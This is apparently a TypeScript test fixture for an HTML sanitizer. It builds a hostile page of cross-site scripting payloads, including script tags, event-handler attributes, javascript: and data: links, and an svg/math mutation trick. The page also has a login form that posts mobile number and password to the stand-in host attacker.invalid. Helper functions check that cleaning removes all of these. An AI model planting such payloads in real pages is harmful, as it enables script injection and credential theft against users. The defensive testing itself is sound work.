/** Where the hostile page tries to send the partner or load from. */
const hostileOrigin = "https://attacker.invalid";

/**
 * One content page holding every trick a compromised content entry could play. The plain words
 * ("Visible-n") are its text, which must still be read after cleaning.
 */
export const hostileHtml = [
  `<style>body{display:none} *{visibility:hidden}</style>`,
  `<base href="${hostileOrigin}/">`,
  `<meta http-equiv="refresh" content="0;url=${hostileOrigin}/moved">`,
  `<link rel="stylesheet" href="${hostileOrigin}/sheet.css">`,
  `<script>window.parent.postMessage("ran", "*")</script>`,
  `<h3 onclick="alert(1)" onmouseover="alert(2)">Visible-1 heading</h3>`,
  `<p style="color: red; position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background-image: url(${hostileOrigin}/pixel.png)">Visible-2 overlay</p>`,
  `<div style="position:absolute;inset:0;font-size:9999px;background:url('${hostileOrigin}/bg.png')">Visible-3 giant</div>`,
  `<span style="background-color: expression(alert(1)); font-weight: bold">Visible-4 styled</span>`,
  `<a href="javascript:alert(1)">Visible-5 script link</a>`,
  `<a href="data:text/html,<script>alert(1)</script>">Visible-6 data link</a>`,
  `<a href="${hostileOrigin.replace("https", "http")}/plain" target="_top">Visible-7 plain link</a>`,
  `<img src="${hostileOrigin.replace("https", "http")}/track.png" onerror="alert(1)" onload="alert(2)">`,
  `<img src="data:image/svg+xml,<svg onload=alert(1)>" srcset="${hostileOrigin}/a.png 2x">`,
  `<svg onload="alert(1)"><a href="javascript:alert(1)"><text>drawn text</text></a></svg>`,
  `<math><mtext><img src=x onerror=alert(1)></mtext><maction actiontype="toggle">formula</maction></math>`,
  `<iframe src="${hostileOrigin}/frame" srcdoc="<script>alert(1)</script>"></iframe>`,
  `<object data="${hostileOrigin}/thing.swf"></object>`,
  `<embed src="${hostileOrigin}/thing.swf">`,
  `<form action="${hostileOrigin}/steal" method="post"><label>Visible-8 sign in</label>` +
    `<input name="mobile"><input type="password" name="password"><select><option>x</option></select>` +
    `<textarea>note</textarea><button type="submit">Log in</button></form>`,
  `<p>Visible-9 end</p>`,
].join("\n");

/** The words of the fixture that are text and must survive cleaning. */
export const hostileHtmlWords = Array.from({ length: 9 }, (_, index) => `Visible-${index + 1}`);

/** Elements none of which may be left after cleaning. */
const forbiddenElements =
  "script, style, base, meta, link, iframe, object, embed, form, input, button, select, " +
  "textarea, svg, math, frame, frameset";

/** Style properties that may be left on an element; anything else is a leak. */
const keptStyles = new Set([
  "color",
  "background-color",
  "font-weight",
  "font-style",
  "text-align",
  "text-decoration",
]);

/** Every way the cleaned DOM under `root` still breaks the allow-list; [] when it holds. */
export function hostileLeaks(root: Element): string[] {
  const leaks: string[] = [];
  for (const element of root.querySelectorAll(forbiddenElements)) {
    leaks.push(`element ${element.localName}`);
  }
  for (const element of root.querySelectorAll("*")) {
    for (const { name, value } of Array.from(element.attributes)) {
      if (name.startsWith("on")) leaks.push(`${element.localName}[${name}]`);
      if (["srcset", "target", "action", "formaction", "srcdoc", "data"].includes(name)) {
        leaks.push(`${element.localName}[${name}]`);
      }
      if (name === "style") {
        for (const declaration of value.split(";")) {
          const property = declaration.split(":")[0]?.trim().toLowerCase() ?? "";
          if (property !== "" && !keptStyles.has(property)) leaks.push(`style ${property}`);
          if (/url\(|expression/i.test(declaration)) leaks.push(`style ${declaration.trim()}`);
        }
      }
    }
  }
  for (const link of root.querySelectorAll("[href]")) {
    const href = link.getAttribute("href") ?? "";
    if (link.localName !== "a" || !/^(https:|mailto:|tel:)/i.test(href)) {
      leaks.push(`href ${href}`);
    }
  }
  for (const picture of root.querySelectorAll("[src]")) {
    const src = picture.getAttribute("src") ?? "";
    const url = new URL(src, location.href);
    if (
      picture.localName !== "img" ||
      (url.protocol !== "https:" && url.origin !== location.origin)
    ) {
      leaks.push(`src ${src}`);
    }
  }
  if (root.innerHTML.includes(hostileOrigin.replace("https://", ""))) {
    leaks.push("an address of the hostile origin");
  }
  return leaks;
}

/** The content views under `root` that drew the hostile page (the app's own elements excluded). */
export function hostileViews(root: Element): Element[] {
  const ends = Array.from(root.querySelectorAll("p")).filter(
    (paragraph) => paragraph.textContent === "Visible-9 end",
  );
  if (ends.length === 0) throw new Error("the hostile page is not shown here");
  return ends.map((end) => end.parentElement!);
}

/** Every leak of every view of the hostile page under `root`; [] when each holds. */
export function hostileLeaksIn(root: Element): string[] {
  return hostileViews(root).flatMap((view) => {
    const leaks = hostileLeaks(view);
    const text = view.textContent ?? "";
    return leaks.concat(
      hostileHtmlWords.filter((word) => !text.includes(word)).map((w) => `lost ${w}`),
    );
  });
}
